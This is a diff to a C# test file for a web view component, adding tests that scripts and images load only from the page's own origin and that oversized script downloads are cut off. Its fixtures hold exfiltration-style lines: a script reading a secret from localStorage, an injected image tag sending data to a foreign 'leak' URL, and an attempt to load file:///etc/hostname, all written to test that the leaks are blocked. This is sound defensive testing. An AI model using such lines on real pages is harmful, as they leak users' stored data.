@@ -53,8 +53,9 @@ public sealed class WebViewTests : IDisposable
     {
         using var stranger = new LoopbackSite();
         site.Pages["/send.js"] = "Velora.call(localStorage.getItem('code'))";
+        stranger.Pages["/send.js"] = site.Pages["/send.js"];
         site.Pages["/away"] = $"{stranger.Origin}/";
-        stranger.Pages["/"] = $"""<script src="{site.Origin}/send.js"></script>""";
+        stranger.Pages["/"] = """<script src="send.js"></script>""";
         Open("""<a href="velora:hello">Greet</a>""");
         view.Evaluate("window.localStorage.setItem('code', 'secret')");
         Tap("Greet");
@@ -73,6 +74,59 @@ public sealed class WebViewTests : IDisposable
         Open("""<img alt="map" src="art/map.png"><img src="junk.png"><img src="gone.png"><img src="file:///etc/hostname"><img>""");
 
         Assert.Equal([40], view.SelfAndDescendants().OfType<Picture>().Select(picture => picture.Texture?.Width).OfType<int>());
+    }
+
+    [Fact]
+    public void A_page_takes_scripts_and_pictures_only_from_its_own_origin()
+    {
+        using var stranger = new LoopbackSite();
+        stranger.Pages["/secret.js"] = "var secret = 'the stranger knows';";
+        stranger.Files["/face.png"] = Texture.Paint(30, 30, _ => { }).EncodePng();
+        site.Files["/own.png"] = Texture.Paint(40, 20, _ => { }).EncodePng();
+        site.Pages["/bounce.js"] = $"{stranger.Origin}/secret.js";
+        site.Pages["/bounce.png"] = $"{stranger.Origin}/face.png";
+        Open($"""
+            <script src="{stranger.Origin}/secret.js"></script><script src="bounce.js"></script>
+            <img src="{stranger.Origin}/face.png"><img src="bounce.png"><img src="own.png"><p id="end"></p>
+            <script>
+              document.getElementById('end').innerHTML = '<img src="{stranger.Origin}/leak?' + typeof secret + '">';
+              Velora.call(typeof secret);
+            </script>
+            """);
+
+        Assert.Equal([new WebMessage("undefined", site.Origin)], messages);
+        Assert.Equal([40], view.SelfAndDescendants().OfType<Picture>().Select(picture => picture.Texture?.Width).OfType<int>());
+        Assert.Equal(["/face.png", "/secret.js"], stranger.Asked.Order());
+    }
+
+    [Theory]
+    [InlineData(300 << 20, false)]
+    [InlineData(300 << 20, true)]
+    [InlineData(4 << 20, false)]
+    public void A_part_larger_than_a_page_may_take_is_left_out_as_it_arrives(long spaces, bool isLengthStated)
+    {
+        site.Floods["/flood.js"] = new(spaces, "Velora.call('flooded')", isLengthStated);
+        Open("""<script src="flood.js"></script><p>Still here</p><script>Velora.call('shown')</script>""");
+
+        Assert.Equal(["shown"], messages.Select(message => message.Text));
+        Assert.Equal(["Still here"], rig.Texts);
+        Assert.InRange(site.FloodedBytes, isLengthStated ? 0 : WebView.PartLimitBytes - (64 << 10), 32 << 20);
+    }
+
+    [Fact]
+    public void A_page_with_its_parts_takes_no_more_than_its_allowance()
+    {
+        const int parts = 5;
+        var padding = new string(' ', (int)(WebView.PageLimitBytes / parts) + 1000);
+        var scripts = Enumerable.Range(0, parts).Select(part => $"<script src=\"{part}.js\"></script>");
+        for (var part = 0; part < parts; part++)
+        {
+            site.Pages[$"/{part}.js"] = $"{padding}Velora.call('{part}')";
+        }
+
+        Open(string.Concat(scripts) + "<p>Still here</p>");
+        Assert.InRange(messages.Count, 1, parts - 1);
+        Assert.Equal(["Still here"], rig.Texts);
     }
 
     [Fact]
